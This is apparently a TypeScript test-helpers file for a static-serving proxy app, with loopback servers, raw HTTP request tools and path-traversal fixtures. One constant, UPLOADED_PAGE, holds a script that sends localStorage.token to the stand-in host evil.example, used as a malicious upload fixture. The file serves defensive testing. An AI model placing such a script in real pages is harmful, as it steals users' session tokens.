/**
 * Test helpers of the serve app: a plain static shop that reads request paths as common web
 * servers do (decoded once, `\` taken for `/`, `;` path parameters dropped, `..` resolved),
 * with a file outside the forwarded prefixes; the app listening on loopback; raw requests.
 */
import http from 'node:http'
import type { ChildProcess } from 'node:child_process'
import net, { type AddressInfo } from 'node:net'
import { mkdirSync, mkdtempSync, readFileSync, statSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join, normalize } from 'node:path'
import type { ServeOptions } from './app.ts'
import { createServeServer } from './listen.ts'

export const SECRET = 'the-admin-secret'

/** A page a member uploaded, kept by the static shop at `attachment/evil.html`. */
export const UPLOADED_PAGE = '<script>fetch("https://evil.example/?t=" + localStorage.token)</script>'

export interface ShopRequest {
  url: string
  headers: http.IncomingHttpHeaders
  bytes: number
  /** The connection of the request has closed (answered, or cut by the client). */
  closed: boolean
}

export interface StaticShop {
  url: string
  seen: ShopRequest[]
  /** Resolves once a request to the shop has brought at least `bytes` body bytes. */
  bodyReached(bytes: number): Promise<void>
  close(): Promise<void>
}

export async function staticShop(): Promise<StaticShop> {
  const dir = mkdtempSync(join(tmpdir(), 'static-shop-'))
  for (const d of ['app', 'attachment/images', 'admin']) mkdirSync(join(dir, d), { recursive: true })
  writeFileSync(join(dir, 'admin', 'secret.txt'), SECRET)
  writeFileSync(join(dir, 'app', 'index.php'), '{"error":0}')
  writeFileSync(join(dir, 'attachment', 'images', '头像.png'), 'PNG')
  writeFileSync(join(dir, 'attachment', 'evil.html'), UPLOADED_PAGE)
  const seen: ShopRequest[] = []
  const waiting: { bytes: number; done: () => void }[] = []
  const server = http.createServer((req, res) => {
    const entry: ShopRequest = { url: req.url ?? '', headers: req.headers, bytes: 0, closed: false }
    seen.push(entry)
    req.on('close', () => {
      entry.closed = true
    })
    req.on('data', (chunk: Buffer) => {
      entry.bytes += chunk.length
      for (const w of waiting.filter((x) => entry.bytes >= x.bytes)) w.done()
    })
    req.on('error', () => undefined)
    req.on('end', () => {
      let path = (req.url ?? '/').split('?')[0]
      try {
        path = decodeURIComponent(path)
      } catch {
        res.writeHead(400).end()
        return
      }
      const file = join(dir, normalize(path.replace(/\\/g, '/').replace(/;[^/]*/g, '')))
      let body: Buffer | null = null
      try {
        if (statSync(file).isFile()) body = readFileSync(file)
      } catch {
        body = null
      }
      if (req.method === 'POST') res.writeHead(200, { 'content-type': 'application/json' }).end(JSON.stringify({ bytes: entry.bytes }))
      else if (body) res.writeHead(200, { 'content-type': 'text/plain' }).end(body)
      else res.writeHead(404).end('not here')
    })
  })
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', () => r()))
  return {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/`,
    seen,
    bodyReached: (bytes) =>
      new Promise((done) => {
        if (seen.some((s) => s.bytes >= bytes)) done()
        else waiting.push({ bytes, done })
      }),
    close: () => new Promise((r) => {
      server.close(() => r())
      server.closeAllConnections()
    }),
  }
}

/**
 * A shop whose front server takes at most `limit` bytes of a body: past it, it answers 413
 * at once and closes the connection, the rest of the upload unread.
 */
export async function bodyLimitShop(limit: number): Promise<{ url: string; close(): Promise<void> }> {
  const server = http.createServer((req, res) => {
    let bytes = 0
    req.on('data', (chunk: Buffer) => {
      bytes += chunk.length
      if (bytes <= limit || res.headersSent) return
      res.writeHead(413, { 'content-type': 'text/plain', connection: 'close' }).end('the body limit of the shop')
    })
    req.on('error', () => undefined)
    req.on('end', () => {
      if (!res.headersSent) res.end('taken')
    })
  })
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', () => r()))
  return {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/`,
    close: () => new Promise((r) => {
      server.close(() => r())
      server.closeAllConnections()
    }),
  }
}

export interface HoldingShop {
  url: string
  /** How many requests have reached the shop so far. */
  count(): number
  /** Answers every request held so far, and those that come later at once. */
  release(): void
  close(): Promise<void>
}

/** A shop that holds every request unanswered until `release()`. */
export async function holdingShop(): Promise<HoldingShop> {
  let held: (() => void)[] | null = []
  let count = 0
  const server = http.createServer((req, res) => {
    count += 1
    const answer = () => res.writeHead(200, { 'content-type': 'application/json' }).end('{"error":0}')
    if (held) held.push(answer)
    else answer()
  })
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', () => r()))
  return {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/`,
    count: () => count,
    release: () => {
      for (const answer of held ?? []) answer()
      held = null
    },
    close: () => new Promise((r) => {
      server.close(() => r())
      server.closeAllConnections()
    }),
  }
}

/** A built app of one page and one hashed bundle file, in a folder of its own. */
export function distFolder(under?: string): string {
  const base = mkdtempSync(join(tmpdir(), 'serve-test-'))
  const dir = under ? join(base, under) : base
  mkdirSync(join(dir, 'assets'), { recursive: true })
  writeFileSync(join(dir, 'index.html'), '<!doctype html><title>app</title>')
  writeFileSync(join(dir, 'assets', 'index-abc123.js'), `console.log(${JSON.stringify('x'.repeat(20000))})`)
  return dir
}

export interface Listening {
  port: number
  close(): Promise<void>
}

export async function listen(options: ServeOptions): Promise<Listening> {
  const server = createServeServer(options)
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', () => resolve()))
  return {
    port: (server.address() as AddressInfo).port,
    close: () => new Promise((r) => {
      server.close(() => r())
      server.closeAllConnections()
    }),
  }
}

export interface RawReply {
  status: number
  head: string
  body: string
}

/** Sends bytes exactly as given (no client tidies the request line) and reads the reply. */
export function rawRequest(port: number, text: string): Promise<RawReply> {
  return new Promise((resolve, reject) => {
    const socket = net.connect(port, '127.0.0.1', () => socket.write(text))
    let out = ''
    socket.setEncoding('latin1')
    socket.on('data', (d: string) => {
      out += d
    })
    socket.on('error', reject)
    socket.on('close', () => {
      const [head, ...rest] = out.split('\r\n\r\n')
      resolve({ status: Number(/^HTTP\/1\.1 (\d{3})/.exec(head)?.[1] ?? 0), head, body: rest.join('\r\n\r\n') })
    })
  })
}

export const rawGet = (port: number, target: string, headers = '') =>
  rawRequest(port, `GET ${target} HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\n${headers}Connection: close\r\n\r\n`)

/**
 * Sends a POST of `chunks` to the app (chunked unless `headers` declare a length) and resolves
 * with the status and reply; the client stops sending once the reply has come.
 */
export function postBody(port: number, chunks: AsyncIterable<Uint8Array>, headers: Record<string, string> = {}): Promise<{ status: number; body: string }> {
  return new Promise((resolve, reject) => {
    let replied = false
    const req = http.request({ host: '127.0.0.1', port, method: 'POST', path: '/app/index.php?r=util.uploader.upload', headers: { 'content-type': 'application/octet-stream', ...headers } }, (res) => {
      replied = true
      let body = ''
      res.setEncoding('utf8')
      res.on('data', (d: string) => {
        body += d
      })
      res.on('end', () => resolve({ status: res.statusCode ?? 0, body }))
    })
    req.on('error', reject)
    // A write still under way when the server closes after its reply fails late; that is expected.
    req.on('socket', (socket) => socket.on('error', () => undefined))
    void (async () => {
      for await (const chunk of chunks) {
        if (req.destroyed || replied) return
        if (!req.write(chunk)) await new Promise((r) => req.once('drain', r))
      }
      req.end()
    })().catch(() => undefined)
  })
}

/**
 * The port a serve command started as `child` says it listens on; fails when it exits first,
 * with what it wrote to stderr (when that is piped).
 */
export function servePort(child: ChildProcess): Promise<number> {
  return new Promise((resolve, reject) => {
    let out = ''
    let errors = ''
    child.stderr?.on('data', (d) => {
      errors += String(d)
    })
    child.stdout?.on('data', (d) => {
      out += String(d)
      const m = /app listening on http:\/\/127\.0\.0\.1:(\d+)/.exec(out)
      if (m) resolve(Number(m[1]))
    })
    child.on('exit', (code) => reject(new Error(`serve exited with ${code}: ${errors}`)))
  })
}
